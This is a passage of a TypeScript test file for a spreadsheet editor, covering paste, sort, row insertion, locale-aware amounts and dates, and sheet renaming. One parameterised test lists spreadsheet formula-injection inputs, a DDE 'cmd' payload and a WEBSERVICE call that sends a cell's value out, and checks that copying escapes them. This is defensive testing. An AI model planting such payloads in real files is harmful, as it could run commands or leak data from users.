  const rows = [
    ["In", "Balance", "Interest"],
    ["1", "=A2+C2", "0"],
    ["2", "=B2+A3+C3", "=B2"],
    ["4", "=B3+A4+C4", "=B3"],
    ["8", "=B4+A5+C5", "=B4"],
  ];
  typeRows(session, rows);
  session.select({ row: 3, col: 0 }, { row: 4, col: 2 });
  take(session);
  for (const _row of [1, 2]) insertRow(session, 1, 1);
  session.select({ row: 1, col: 0 });
  await paste(session);
  const balances = session.values.slice(1).map((cells) => cells[1]);
  expect(balances.filter((value) => value !== null)).toEqual(sums);
});

test.each([
  [
    ["=A2", "=C2+A3-B3", "=C3+A4-B4"],
    [-2, 3, 2],
  ],
  [
    ["5", "=C2+A3-B3", "=C3+A4-B4"],
    [-2, 3, 2],
  ],
  // Here it goes on from the first receipt, as in other spreadsheet programs.
  [
    ["=A2", "=C2-B3", "=C3-B4"],
    [3, 5, 2],
  ],
])(
  "a payment that is moved above the first receipt counts in the last balance of %j",
  async (formulas, sums) => {
    stubClipboard();
    const session = openCosts();
    addSheet(session);
    const amounts = [
      ["5", ""],
      ["", "1"],
      ["", "2"],
    ];
    const rows = amounts.map((cells, row) => [...cells, formulas[row]!]);
    typeRows(session, [["In", "Out", "Balance"], ...rows]);
    session.select({ row: 3, col: 0 }, { row: 3, col: 2 });
    cut(session);
    insertRow(session, 1, 1);
    session.select({ row: 1, col: 0 });
    await paste(session);
    expect(session.values.slice(1, 4).map((cells) => cells[2])).toEqual(sums);
  },
);

test("a payment that is sorted above the first receipt counts in the balances", () => {
  const session = openCosts();
  addSheet(session);
  typeRows(session, [
    ["In", "Out", "Balance"],
    ["5", "", "=A2"],
    ["3", "", "=C2+A3-B3"],
    ["", "1", "=C3+A4-B4"],
  ]);
  sortByColumn(session, 1, 1);
  expect(session.values.slice(1, 4).map((cells) => cells[2])).toEqual([-1, 4, 7]);
});

test("the closing balance counts new and moved receipts where each balance adds up all rows", async () => {
  stubClipboard();
  const session = openCosts();
  addSheet(session);
  const rows = [
    ["1", "=SUM(A$1:A1)"],
    ["2", "=SUM(A$1:A2)"],
    ["4", "=SUM(A$1:A3)"],
    ["", "=B3"],
  ];
  typeRows(session, rows);
  insertRow(session, 3, 2);
  session.setText({ row: 3, col: 0 }, "8");
  session.select({ row: 3, col: 0 }, { row: 3, col: 1 });
  cut(session);
  insertRow(session, 1, 1);
  session.select({ row: 1, col: 0 });
  await paste(session);
  const balances = session.values.map((cells) => cells[1]).filter((value) => value !== null);
  expect(balances).toEqual([1, 9, 11, 15, 15]);
});

test("entries that are moved out of their list keep their balances", async () => {
  stubClipboard();
  const session = openCosts();
  addSheet(session);
  const rows = [
    ["", "100"],
    ["1", "=B1+A2"],
    ["2", "=B2+A3"],
  ];
  typeRows(session, rows);
  session.select({ row: 1, col: 0 }, { row: 2, col: 1 });
  cut(session);
  session.select({ row: 1, col: 5 });
  await paste(session);
  expect(session.values.slice(1, 3).map((cells) => cells[6])).toEqual([101, 103]);
});

test("a price that is moved within a list keeps its own formula", async () => {
  stubClipboard();
  const session = openCosts();
  addSheet(session);
  for (const [row, text] of ["100", "=A1*2", "=A1*3", "=SUM(A2:A3)"].entries())
    session.setText({ row, col: 0 }, text);
  session.select({ row: 2, col: 0 }, { row: 2, col: 1 });
  cut(session);
  insertRow(session, 2, 2);
  session.select({ row: 2, col: 0 });
  await paste(session);
  expect(session.values[2]?.[0]).toBe(300);
});

test("of two lists side by side, each total takes in its own entries, also below one without a price", () => {
  const session = openCosts();
  addSheet(session);
  const rows = [["In", "", "Out"], ["1", "", "10"], [], [], ["=SUM(A2:A2)", "", "=SUM(C2:C2)"]];
  typeRows(session, rows);
  session.setText({ row: 2, col: 2 }, "free");
  session.setText({ row: 3, col: 2 }, "20");
  session.setText({ row: 2, col: 0 }, "2");
  expect(session.values[4]?.slice(0, 3)).toEqual([3, null, 30]);
});

test("an entry gets its tax and price also where its category or code is written before its amount", () => {
  const session = openCosts();
  addSheet(session);
  const rows = [
    ["Code", "Article", "Price", "Pieces", "Sum", "Kind", "Net", "Tax"],
    ...[2, 3].map((row) => [
      "a1",
      `=IF(A${row}="a1","Soap","Mop")`,
      `=IF(A${row}="a1",10,20)`,
      "2",
      `=C${row}*D${row}`,
      "Sale",
      "100",
      `=IF(F${row}="Sale",G${row}/10,0)`,
    ]),
    ["b1", "", "", "3", "", "Sale", "200"],
  ];
  for (const [row, texts] of rows.entries())
    for (const [col, text] of texts.entries()) if (text) session.setText({ row, col }, text);
  expect(session.values[3]?.slice(0, 8)).toEqual(["b1", "Mop", 20, 3, 60, "Sale", 200, 20]);
});

test.each(["7", "=A3/20", ""])("an entry below one with the tax %j has a tax of its own", (tax) => {
  const session = openCosts();
  addSheet(session);
  for (const row of [0, 1, 2]) session.setText({ row, col: 0 }, "10");
  for (const row of [0, 1, 2]) session.setText({ row, col: 1 }, `=A${row + 1}/10`);
  session.setText({ row: 2, col: 1 }, tax);
  session.setText({ row: 3, col: 0 }, "40");
  session.setText({ row: 4, col: 0 }, "50");
  expect(session.values.slice(3, 5).map((cells) => cells[1])).toEqual([4, 5]);
});

test.each([
  ["prices are compared with the first one", ["", "=A2-A1", "=A3-A1", "=A4-A1"]],
  ["some prices have a discount", ["", "=A2/10", "=A3/10", ""]],
  ["every other one is in this column", ["", "=A2/10", "", "=A4/10"]],
])("an entry brings no formula where %s", (_, formulas) => {
  const session = openCosts();
  addSheet(session);
  for (const row of formulas.keys()) session.setText({ row, col: 0 }, `${row + 1}0`);
  for (const [row, text] of formulas.entries()) session.setText({ row, col: 1 }, text);
  session.setText({ row: 4, col: 0 }, "50");
  expect(session.values[4]?.[1]).toBeNull();
  insertRow(session, 1, 0);
  session.setText({ row: 1, col: 0 }, "15");
  session.setText({ row: 1, col: 1 }, "=A2-A1");
  expect(session.grid.slice(2, 5).map((cells) => cells[1]?.text)).toEqual(
    formulas.slice(1).map((text) => text.replace(/A(\d)(?=[-/])/, (__, row) => `A${+row + 1}`)),
  );
});

test.each([
  ["below a total", 4, ["1|=A1*2", "2|=A2*2", "3|=A3*2", "=SUM(A1:A3)|=A4*2"]],
  [
    "where only the last one of a day has a balance",
    4,
    ["1|", "2|=A1+A2", "3|", "4|=B2+SUM(A3:A4)"],
  ],
  ["where an article has two lines", 2, ["5|", "2|=A1*A2", "", "", "6|", "3|=A5*A6"]],
])("a figure brings no formula %s", (_, row, rows) => {
  const session = openCosts();
  addSheet(session);
  for (const [at, texts] of rows.entries())
    for (const [col, text] of texts.split("|").entries()) session.setText({ row: at, col }, text);
  session.setText({ row, col: 0 }, "7");
  expect(session.values[row]?.[1]).toBeNull();
});

test.each([
  [
    "before the next group",
    3,
    0,
    ["1||=SUM(C2:C3)", "5|2|=A2*B2", "6|2|=A3*B3", "1||=SUM(C5:C6)", "7|2|=A5*B5"],
    0,
  ],
  [
    "that compares two texts",
    4,
    0,
    ["1|a", "2|a|=IF(B2=B1,0,A2)", "3|b|=IF(B3=B2,0,A3)", "4|b|=IF(B4=B3,0,A4)"],
    30,
  ],
])("an entry gets the formula of those like it %s", (_, row, col, rows, expected) => {
  const session = openCosts();
  addSheet(session);
  for (const [at, texts] of rows.entries())
    for (const [place, text] of texts.split("|").entries())
      session.setText({ row: at, col: place }, text);
  insertRow(session, row, row - 1);
  session.setText({ row, col }, "30");
  expect(session.values[row]?.[2]).toBe(expected);
});

test("an amount that is cleared and typed again stays without the tax that it didn't have", () => {
  const session = openCosts();
  addSheet(session);
  for (const row of [0, 1, 2, 3]) session.setText({ row, col: 0 }, "10");
  for (const row of [0, 1, 3]) session.setText({ row, col: 1 }, `=A${row + 1}/10`);
  session.select({ row: 2, col: 0 });
  clearSelection(session);
  session.setText({ row: 2, col: 0 }, "20");
  expect(session.values[2]?.[1]).toBeNull();
});

test("a year that is typed above a list brings no formula", () => {
  const session = openCosts();
  addSheet(session);
  for (const row of [1, 2, 3]) session.setText({ row, col: 1 }, `=A${row + 1}*2`);
  session.setText({ row: 0, col: 0 }, "2026");
  expect(session.grid[0]?.[1]?.text).toBe("");
});

test("a day is typed above a balance that is repeated at the top of a sheet", () => {
  const session = openCosts();
  addSheet(session);
  const rows = [
    ["", ""],
    ["", ""],
    ["", "=B6"],
    ["", ""],
    ["", "100"],
    ["5", "=B5+A6"],
  ];
  typeRows(session, rows);
  session.setText({ row: 1, col: 0 }, "2026");
  expect(session.values.slice(0, 3).map((cells) => cells[1])).toEqual([null, null, 105]);
});

test("balances that are copied below others begin with their own opening balance, also a later one", async () => {
  stubClipboard();
  const session = openCosts();
  addSheet(session);
  const rows = [["", "100"], ["1", "=B1+A2"], ["2", "=B2+A3"], [], ["Opening"], ["10"], ["20"]];
  typeRows(session, rows);
  session.select({ row: 1, col: 1 }, { row: 2, col: 1 });
  copy(session);
  session.select({ row: 5, col: 1 });
  await paste(session);
  session.setText({ row: 4, col: 1 }, "1000");
  expect(session.values.slice(4, 7).map((cells) => cells[1])).toEqual([1000, 1010, 1030]);
});

test("a formula with a table's own row, typed into an inserted row, takes the values of that row", () => {
  const session = openCosts();
  insertRow(session, 2, 1);
  session.setText({ row: 2, col: 0 }, "100");
  session.setText({ row: 2, col: 1 }, `=${formula}`);
  expect(session.values[2]?.[1]).toBe(200);
});

test("what is typed on from the last row or column replaces no entry", async () => {
  stubClipboard();
  const session = openCosts();
  const type = (text: string) => {
    session.edit(text);
    session.commitEdit();
  };
  const { row, col } = session.lastCell;
  session.select({ row, col });
  for (const text of ["1", "2", "3"]) {
    type(text);
    session.moveToNextRow();
  }
  session.select({ row, col });
  for (const text of ["1", "4"]) {
    type(text);
    session.moveInRow(1);
  }
  const texts = session.grid.slice(row).map((cells) => cells.slice(col).map(({ text }) => text));
  expect(texts).toEqual([
    ["1", "4", ""],
    ["2", "", ""],
    ["3", "", ""],
    ["", "", ""],
  ]);

  // As a total that is moved out of the way.
  const last = session.lastCell;
  session.select({ row: 1, col: 0 });
  cut(session);
  session.select(last);
  await paste(session);
  expect(session.lastCell).toEqual({ row: last.row + 1, col: last.col + 1 });
});

test.each([
  ["[$€-2]\\ #,##0.00", "€ 7,50", 28.05],
  ["[$€-2]\\ #,##0.00", "EUR 7,50", 28.05],
  ["[$€-2]\\ #,##0.00", "(€ 7,50)", 13.05],
  ['#,##0" kg"', "7,50 kg", 28.05],
])("below numbers in the format %s, %s makes the total %d", (numberFormat, typed, total) => {
  const { locale } = userForms;
  setUserCountry("is-IS");
  onTestFinished(() => setUserCountry(locale));
  const session = openCosts();
  for (const [row, text] of ["11,40", "9,15"].entries()) {
    session.select({ row, col: 3 });
    setStyle(session, { numberFormat });
    session.setText({ row, col: 3 }, text);
  }
  session.setText({ row: 2, col: 3 }, typed);
  session.setText({ row: 3, col: 3 }, "=SUM(D1:D3)");
  expect(session.values[3]?.[3]).toBeCloseTo(total);
  expect(shownText(session.grid[2]![3]!, 7.5)).toMatch(/7,50?(?!\d)/);
});

test("an amount in another currency is one, and the total of both has no sign", () => {
  const session = openCosts();
  const texts = ["€11.40", "€9.15", "=D1*2", "=SUM(D1:D2)"];
  for (const [row, text] of texts.entries()) session.setText({ row, col: 3 }, text);
  const shown = () =>
    session.grid.slice(0, 4).map((cells, row) => shownText(cells[3]!, session.values[row]![3]!));
  expect(shown()).toEqual(["€11.40", "€9.15", "€22.80", "€20.55"]);
  session.setText({ row: 0, col: 3 }, "£7.50");
  expect(shown()).toEqual(["£7.50", "€9.15", "£15.00", "16.65"]);
  session.setText({ row: 1, col: 3 }, "£1");
  expect(shown()).toEqual(["£7.50", "£1.00", "£15.00", "£8.50"]);
});

test("a price that a page in English has written shows how a German's sheet reads it", () => {
  const { locale } = userForms;
  onTestFinished(() => setUserCountry(locale));
  setUserCountry("de-DE");
  const session = openCosts();
  const texts = ["12,990", "12.990", "12,50", "0,500", "2,250", "3,50 €", "€12,990"];
  for (const [row, text] of texts.entries()) session.setText({ row, col: 3 }, text);
  const shown = texts.map((_, row) => shownText(session.grid[row]![3]!, session.values[row]![3]!));
  expect(shown).toEqual(["12,99", "12.990", "12,50", "0,500", "2,250", "3,50 €", "12,99 €"]);
});

test("the user hears when notes behind an empty column stay while their entries are sorted", () => {
  onTestFinished(() => void vi.restoreAllMocks());
  const warn = vi.spyOn(console, "warn").mockReturnValue();
  const session = openCosts();
  sortByColumn(session, 0, 1);
  expect(warn).not.toHaveBeenCalled();
  session.setText({ row: 2, col: 3 }, "paid");
  sortByColumn(session, 0, -1);
  expect(warn).toHaveBeenCalledWith(expect.stringContaining("Only A:B was sorted"));
});

test("the user hears of an amount that a total leaves out", () => {
  const { locale } = userForms;
  onTestFinished(() => (setUserCountry(locale), void vi.restoreAllMocks()));
  setUserCountry("de-DE");
  const warn = vi.spyOn(console, "warn").mockReturnValue();
  const session = openCosts();
  const texts = ["Preis 2026", "12,50", "$1,250", "Nr. 5", "=SUM(D1:D3)", "7,50"];
  for (const [row, text] of texts.entries()) session.setText({ row, col: 3 }, text);
  session.setText({ row: 2, col: 3 }, "12.50");
  session.setText({ row: 2, col: 3 }, "12,5");
  for (const text of ["Umsatz 2026", "KW 12", "24.12.", "089 555 0199", "RE-2026-001"])
    session.setText({ row: 0, col: 3 }, text);
  session.setText({ row: 4, col: 3 }, "=SUM(D1:D2)");
  expect(warn.mock.calls.map(([text]) => /“(.*)”/.exec(text)?.[1])).toEqual(["$1,250", "12.50"]);
});

test("among whole amounts, the first with cents is not rounded, and neither is their total", () => {
  const session = openCosts();
  const texts = ["1,240", "1,350", "", "=SUM(D1:D3)", "=D4-D1", "=D4/8", "=D2*1.1"];
  for (const [row, text] of texts.entries()) session.setText({ row, col: 3 }, text);
  session.select({ row: 5, col: 3 }, { row: 6, col: 3 });
  setNumberFormat(session, "#,##0");
  const shown = () =>
    session.grid.slice(0, 7).map((cells, row) => shownText(cells[3]!, session.values[row]![3]!));
  expect(shown()).toEqual(["1,240", "1,350", "", "2,590", "1,350", "324", "1,485"]);
  session.setText({ row: 2, col: 3 }, "12.5");
  session.setText({ row: 1, col: 3 }, "9.75");
  // Shares and forecasts are rounded on purpose.
  expect(shown()).toEqual(["1,240", "9.75", "12.5", "1,262.25", "22.25", "158", "11"]);
});

test("once all prices are in euros, with cents, so are the tax and what includes it", async () => {
  const { locale } = userForms;
  onTestFinished(() => (setUserCountry(locale), void vi.unstubAllGlobals()));
  setUserCountry("fr-SN");
  const session = openCosts();
  const texts = ["78 525 F CFA", "9 905 F CFA", "=SUM(D1:D2)", "=D3*0.18", "=D3+D4", "=D5/562.4"];
  session.setText({ row: 5, col: 2 }, "En dollars");
  for (const [row, text] of texts.entries()) session.setText({ row, col: 3 }, text);
  const shown = () =>
    [2, 3, 4, 5].map((row) => {
      const text = shownText(session.grid[row]![3]!, session.values[row]![3]!);
      return text.replaceAll(/\s/g, " ");
    });
  session.setText({ row: 0, col: 3 }, "119,67 €");
  expect(shown()).toEqual(["10 024,67", "1 804,44", "11 829,11", "21,03"]);
  session.setText({ row: 1, col: 3 }, "15,09 €");
  expect(shown()).toEqual(["134,76 €", "24,26 €", "159,02 €", "0,28"]);

  session.travel(undo);
  session.travel(undo);
  vi.stubGlobal("navigator", { clipboard: { readText: async () => "119,67 €\n15,09 €" } });
  session.select({ row: 0, col: 3 });
  await paste(session);
  expect(shown()).toEqual(["134,76 €", "24,26 €", "159,02 €", "0,28"]);
});

const shortYear = String(new Date().getFullYear()).slice(2);
test.each([
  ["en-GM", "15/1", `15-1-${shortYear}`],
  ["en-US", "1/15", `1-15-${shortYear}`],
  ["de-DE", "15.1.", `15/01/${shortYear}`],
  ["is-IS", "15.1.", "15. janúar"],
  ["en-US", "1/15", "1-15", "Jan 15"],
  ["ja-JP", "1/15", "1-15", "1月15日"],
  ["es-NI", "15/1", "15 de enero", "15-ene"],
  ["sv-SE", "15/1", "01-15"],
])("in %s, %s and %s among dates are days of this year", (country, ...texts) => {
  const { locale } = userForms;
  setUserCountry(country);
  onTestFinished(() => setUserCountry(locale));
  const session = openCosts();
  const year = new Date().getFullYear();
  const typed = [`${year}-01-14`, "?", ...texts];
  for (const [row, text] of typed.entries()) session.setText({ row, col: 3 }, text);
  const [first, , ...days] = session.values.slice(0, typed.length).map((values) => values[3]);
  expect(days).toEqual(texts.map(() => Number(first) + 1));
  session.setText({ row: 0, col: 4 }, texts[0]!);
  expect(session.values[0]?.[4]).toBe(texts[0]);
});

test.each([
  ["en-ZA", "dd/mm/yyyy", "05/12/2026", "05/12/2026", "number"],
  ["sv-SE", "dd/mm/yy", "5/12/26", "05-12-26", "number"],
  // There, 3/12/2026 would be the third of December, and this one no date.
  ["en-GB", "mm/dd/yyyy", "12/31/2026", "12/31/2026", "string"],
  ["en-ZA", "yyyy-mm-dd", "05/12/2026", "05/12/2026", "string"],
])(
  "in %s, a date in the format %s is changed to %s",
  (country, numberFormat, typed, shown, kind) => {
    const { locale } = userForms;
    setUserCountry(country);
    onTestFinished(() => setUserCountry(locale));
    const session = openCosts();
    const cell = { text: "2026-11-30", style: { numberFormat } };
    session.updateGrid(placeCells(session.grid, [{ row: 0, col: 3, cell }]));
    session.setText({ row: 0, col: 3 }, typed);
    session.setText({ row: 1, col: 3 }, typed);
    for (const row of [0, 1]) {
      const value = session.values[row]![3]!;
      expect([shownText(session.grid[row]![3]!, value), typeof value]).toEqual([shown, kind]);
    }
  },
);

test.each([1, 2])("the last row of a table is emptied in place of deleted, also of %d", (rows) => {
  const session = openCosts();
  const { col } = session.lastCell;
  for (let count = 0; count < 3; count++) {
    session.select({ row: 1, col: 0 }, { row: rows, col });
    deleteRow(session, 1);
  }
  const texts = session.grid.slice(0, 3).map((cells) => cells.slice(0, 2).map(({ text }) => text));
  expect(texts).toEqual([
    ["Price", "Twice"],
    ["", `=${formula}`],
    ["", ""],
  ]);
});

test("formulas keep what they mean when the header of their table, or a column, is deleted", () => {
  const session = openCosts();
  session.setText({ row: 1, col: 2 }, "=SUM(Costs[Price])");
  deleteColumn(session, 0);
  // Another column may be called "Price" from now on.
  expect(session.grid[1]?.slice(0, 2).map(({ text }) => text)).toEqual(["=#REF!*2", "=SUM(#REF!)"]);
  session.travel(undo);
  deleteRow(session, 0);
  expect(session.grid[0]?.slice(0, 3).map(({ text }) => text)).toEqual([
    "5",
    "=$A1*2",
    "=SUM($A$1:$A$2)",
  ]);
});

test("a table takes in the entries that are written right below it, but not their total", () => {
  const session = openCosts();
  const write = (row: number, ...texts: string[]) => {
    for (const [col, text] of texts.entries()) session.setText({ row, col }, text);
  };
  write(0, "Price", "Twice", "=SUM(Costs[Price])");
  const sum = () => session.values[0]?.[2];
  expect(sum()).toBe(8);
  write(3, "4", "8");
  write(4, "6");
  expect(sum()).toBe(18);
  session.setText({ row: 0, col: 3 }, "=MAX(Costs[Price])");
  expect(session.values[0]?.[3]).toBe(6);
  write(5, "Total", "18");
  write(5, "=SUM(A2:A5)");
  expect(sum()).toBe(18);
  for (let step = 0; step < 5; step++) session.travel(undo);
  expect(sum()).toBe(12);
});

test("a formula from a Japanese input method counts, and a text that begins like one stays", () => {
  const session = openCosts();
  for (const [row, text] of ["＝A2*2", "＝ＳＵＭ（Ａ２：Ａ３）", "＝２名様"].entries())
    session.setText({ row, col: 2 }, text);
  expect(session.values.slice(0, 3).map((cells) => cells[2])).toEqual([10, 8, "＝２名様"]);
});

test("pasted Japanese amounts count with their own minus", async () => {
  const { locale } = userForms;
  setUserCountry("ja-JP");
  const clipboard = { readText: async () => "▲13,200\t264,000\n▲ ￥400\t▲8.4%" };
  vi.stubGlobal("navigator", { clipboard });
  onTestFinished(() => (setUserCountry(locale), void vi.unstubAllGlobals()));
  const session = openCosts();
  await paste(session);
  const pasted = session.values.slice(0, 2).map((cells) => cells.slice(0, 2));
  expect(pasted).toEqual([
    [-13_200, 264_000],
    [-400, -0.084],
  ]);
});

test.each([
  ["[$£-809]#,##0.00", "£18.40\n£1,900.00", [18.4, 1900]],
  ['#,##0" kg"', "7.5 kg\n1,200 kg\n1,900.50 kg", [7.5, 1200, 1900.5]],
])(
  "British figures, pasted below others in the format %s in Iceland, count",
  async (numberFormat, text, values) => {
    const { locale } = userForms;
    setUserCountry("is-IS");
    const clipboard = { readText: async () => text };
    vi.stubGlobal("navigator", { clipboard });
    onTestFinished(() => (setUserCountry(locale), void vi.unstubAllGlobals()));
    const session = openCosts();
    session.select({ row: 0, col: 3 });
    setStyle(session, { numberFormat });
    session.setText({ row: 0, col: 3 }, "9,75");
    session.select({ row: 1, col: 3 });
    await paste(session);
    const pasted = session.values.slice(1, values.length + 1);
    expect(pasted.map((cells) => cells[3])).toEqual(values);
  },
);

test("a formula with a name of the file still counts after a sort", () => {
  const session = openCosts();
  session.select({ row: 1, col: 0 });
  sortByColumn(session, 0, 1);
  expect(session.values[1]?.[0]).toBe(3);
  session.setText({ row: 5, col: 0 }, "=SUM(Costs[Price])");
  expect(session.values[5]?.[0]).toBe(8);
});

test("what is being typed into a cell is not saved yet", () => {
  const session = openCosts();
  session.edit();
  expect(session.isDirty).toBe(false);
  session.edit("Prices");
  expect(session.isDirty).toBe(true);
});

test("formulas follow each new name of a sheet, which is one that a file can hold", () => {
  const session = openCosts();
  const names = () => session.workbook.map(({ name }) => name);
  addSheet(session);
  session.setText({ row: 0, col: 0 }, "=Data!A2");
  addSheet(session);
  session.setText({ row: 0, col: 0 }, "=sheet2!A1+1");
  renameSheet(session, 1, "Q1/Q2");
  renameSheet(session, 1, "data");
  expect(names()).toEqual(["Data", "data (2)", "Sheet3"]);
  renameSheet(session, 0, "Prices");
  renameSheet(session, 2, "Data");
  expect(names()).toEqual(["Prices", "data (2)", "Data (3)"]);
  expect(session.values[0]?.[0]).toBe(6);
  deleteSheet(session, 0);
  addSheet(session);
  expect(names()).toEqual(["data (2)", "Data (3)", "Sheet3"]);
});

test("the selected cell is found again after somebody else has inserted a row or a column", () => {
  const open = (...rows: string[]) => {
    const grid = rows.map((row) => row.split(" ").map((text) => ({ text })));
    const initialSheets = [{ id: rows.join(), name: "Data", grid }];
    return new SpreadsheetSession({
      initialSheets,
      allowFormatting: true,
      allowMultipleSheets: true,
      onSave: async () => undefined,
    });
  };
  const before = open("Name Price Count", "Oar 30 2", "Seat 12 4");
  before.select({ row: 2, col: 1 });
  for (const rows of [
    ["No. Name Price Count", "1 Oar 30 2", "2 Seat 12 4"],
    ["Name Price Count", "Rope 3 10", "Oar 30 2", "Seat 12 4"],
    ["Name Price Count", "Oar 30 2", "Seat 12 5"],
  ]) {
    const after = open(...rows);
    after.resume(before);
    expect(after.cell.text).toBe("12");
  }
});

test.each([
  [`'=WEBSERVICE("a.md/?"&B1)`, `'=WEBSERVICE("a.md/?"&B1)`],
  ["'+SUM(B1)", "'+SUM(B1)"],
  ["+cmd|'/C calc'!A0", "'+cmd|'/C calc'!A0"],
  ["+27 (0)82 555 0101", "+27 (0)82 555 0101"],
  ["- egg(s) and milk", "- egg(s) and milk"],
  ["=1+1", "2"],
])("%s is no formula in the program into which it is copied: %s", (typed, copied) => {
  const writeText = vi.fn<(text: string) => Promise<void>>(async () => {});
  vi.stubGlobal("navigator", { clipboard: { writeText } });
  onTestFinished(() => void vi.unstubAllGlobals());
  const session = openCosts();
  session.setText({ row: 0, col: 0 }, typed);
  copy(session);
  expect(writeText).toHaveBeenCalledWith(copied);
  // As in another window.
  const value = session.values[0]?.[0];
  session.setText({ row: 0, col: 0 }, parseTsv(copied)[0]?.[0] ?? "");
  expect(session.values[0]?.[0]).toBe(value);
});

test.each([
  ["lt-LT", "1 769,85 €", "1769,85 €"],
  ["fr-FR", "1 769,85 €", "1 769,85 €"],
  ["de-CH", "1’250’769.85", "1250769.85"],
])("in %s, each program reads the amount %s that is copied as %s", (country, typed, copied) => {
  const { locale } = userForms;
  setUserCountry(country);
  const writeText = vi.fn<(text: string) => Promise<void>>(async () => {});
  vi.stubGlobal("navigator", { clipboard: { writeText } });
  onTestFinished(() => {
    setUserCountry(locale);
    vi.unstubAllGlobals();
  });
  const session = openCosts();
  session.setText({ row: 0, col: 0 }, typed);
  copy(session);
  expect(writeText).toHaveBeenCalledWith(copied);
});

test("cells of another file are pasted with their whole values, and with the formulas that can follow", async () => {
  const clipboard = { text: "", writeText: async (text: string) => void (clipboard.text = text) };
  const readText = async () => clipboard.text;
  const { language, languages } = navigator;
  vi.stubGlobal("navigator", { language, languages, clipboard: { ...clipboard, readText } });
  onTestFinished(() => void vi.unstubAllGlobals());
  const warned = vi.spyOn(console, "warn").mockReturnValue();
  const costs = openCosts();
  const cells = [
    ["7.4604", "0.00"],
    ["=A6/8", "0%"],
    ["=A$2/8", "0.0"],
    ["'0049", undefined],
    ["2026-10-05", "mmm yy"],
  ] as const;
  for (const [col, [text, numberFormat]] of cells.entries()) {
    costs.setText({ row: 5, col }, text);
    costs.select({ row: 5, col });
    if (numberFormat) setStyle(costs, { numberFormat });
  }
  costs.select({ row: 5, col: 0 }, { row: 5, col: 4 });
  copy(costs);
  const shown = "7.46\t93%\t0.6\t0049\tOct 26";
  expect(clipboard.text).toBe(shown);
  // Whoever has looked at another file gets a new session for the first.
  const [invoice, costsAgain] = [openCosts("invoice.xlsx"), openCosts()];
  for (const [session, fixed] of [[invoice, "0.625"] as const, [costsAgain, "=B$2/8"] as const]) {
    insertRow(session, 5, 5);
    session.setText({ row: 1, col: 1 }, "5");
    session.select({ row: 7, col: 1 });
    await paste(session);
    expect(session.values[7]?.slice(1, 6)).toEqual([7.4604, 0.932_55, 0.625, "0049", 46_300]);
    expect(session.grid[7]?.slice(2, 4).map(({ text }) => text)).toEqual(["=B8/8", fixed]);
  }
  expect(warned).toHaveBeenCalledOnce();
  invoice.select({ row: 7, col: 1 }, { row: 7, col: 5 });
  copy(invoice);
  expect(clipboard.text).toBe(shown);
});

test("a table that is pasted into another file goes on to read the rate beside it", async () => {
  stubClipboard();
  const [costs, invoice] = [openCosts(), openCosts("invoice.xlsx")];
  costs.setText({ row: 5, col: 0 }, "0.25");
  costs.setText({ row: 5, col: 1 }, "=8*$A$6");
  costs.select({ row: 5, col: 0 }, { row: 5, col: 1 });
  copy(costs);
  invoice.select({ row: 7, col: 1 });
  await paste(invoice);
  expect(invoice.grid[7]?.[2]?.text).toBe("=8*$B$8");
});

test("a replacement neither rounds a figure nor makes a text of it", () => {
  const session = openCosts();
  const cells = [
    ["4.1255", '0.00 "kg"'],
    ["9.93", '0.00" m"'],
    ["1250", "#,##0.00"],
  ] as const;
  for (const [col, [text, numberFormat]] of cells.entries()) {
    session.setText({ row: 5, col }, text);
    session.select({ row: 5, col });
    setStyle(session, { numberFormat });
  }
  replaceAll(session, "kg", "lb");
  replaceAll(session, " m", " yd");
  replaceAll(session, "1,250.00", "1,300.50");
  expect(session.values[5]?.slice(0, 3)).toEqual([4.1255, 9.93, 1300.5]);
});

test("replaces a Turkish word in any case, and none that only looks like it", () => {
  const { locale } = userForms;
  setUserCountry("tr-TR");
  onTestFinished(() => setUserCountry(locale));
  const session = openCosts();
  const texts = ["HALI ipi", "Halı İPİ", "fesih hali", "SALİH"];
  for (const [row, text] of texts.entries()) session.setText({ row, col: 3 }, text);
  replaceAll(session, "halı", "kilim");
  replaceAll(session, "ipi", "ipliği");
  expect(session.grid.slice(0, 4).map((cells) => cells[3]?.text)).toEqual([
    "kilim ipliği",
    "kilim ipliği",
    "fesih hali",
    "SALİH",
  ]);
});

test("what is pasted begins at the upper left of the selection, and fills it where it fits", async () => {
  stubClipboard();
  const session = openCosts();
  session.select({ row: 1, col: 0 }, { row: 2, col: 0 });
  copy(session);
  session.select({ row: 4, col: 0 }, { row: 5, col: 0 });
  await paste(session);
  const column = (col: number) => session.values.slice(4, 8).map((row) => row[col]);
  expect(column(0)).toEqual([5, 3, null, null]);
  session.setText({ row: 4, col: 1 }, "=A5*2");
  session.select({ row: 4, col: 1 });
  copy(session);
  session.select({ row: 5, col: 1 }, { row: 6, col: 1 });
  await paste(session);
  expect(column(1)).toEqual([10, 6, 0, null]);
  session.select({ row: 4, col: 0 }, { row: 4, col: 1 });
  copy(session);
  session.select({ row: 5, col: 0 }, { row: 7, col: 0 });
  await paste(session);
  expect([column(0), column(1)]).toEqual([
    [5, 5, 5, 5],
    [10, 10, 10, 10],
  ]);
  session.select({ row: 4, col: 0 }, { row: 5, col: 1 });
  copy(session);
  session.select({ row: 4, col: 4 }, { row: 6, col: 4 });
  await paste(session);
  expect(column(4)).toEqual([5, 5, null, null]);
});

test("a cut cell goes on to read the same cells in its new place, and others to read it", async () => {
  stubClipboard();
  const session = openCosts();
  const move = async (from: CellPosition, to: CellPosition) => {
    session.select(from, { ...from, row: from.row + 1 });
    cut(session);
    session.select(to);
    await paste(session);
  };
  const texts = () =>
    session.workbook.map(({ grid }) => textsOf(grid, 9, 4).flat().filter(Boolean));
  const { row, col } = { row: 4, col: 0 };
  session.setText({ row, col }, "=SUM(A2:A3)");
  session.setText({ row: row + 1, col }, "=A5*2");
  session.setText({ row, col: 3 }, "=A5+$A$6");
  const before = texts();
  await move({ row, col }, { row: row + 2, col });
  session.travel(undo);
  expect(texts()).toEqual(before);
  session.travel(redo);
  expect(texts()[0]!.slice(-3)).toEqual(["=A7+$A$8", "=SUM(A2:A3)", "=A7*2"]);
  expect(session.values[4]?.[3]).toBe(24);

  addSheet(session);
  session.set({ activeIndex: 0 });
  session.select({ row: 6, col: 0 }, { row: 7, col: 0 });
  cut(session);
  session.set({ activeIndex: 1 });
  await paste(session);
  expect(texts()).toMatchObject([
    expect.arrayContaining(["='Sheet2'!A1+'Sheet2'!$A$2"]),
    ["=SUM('Data'!A2:A3)", "=A1*2"],
  ]);
  // A second paste is a copy.
  session.select({ row: 0, col: 1 });
  await paste(session);
  expect(texts()[1]).toHaveLength(4);
});

test.each([
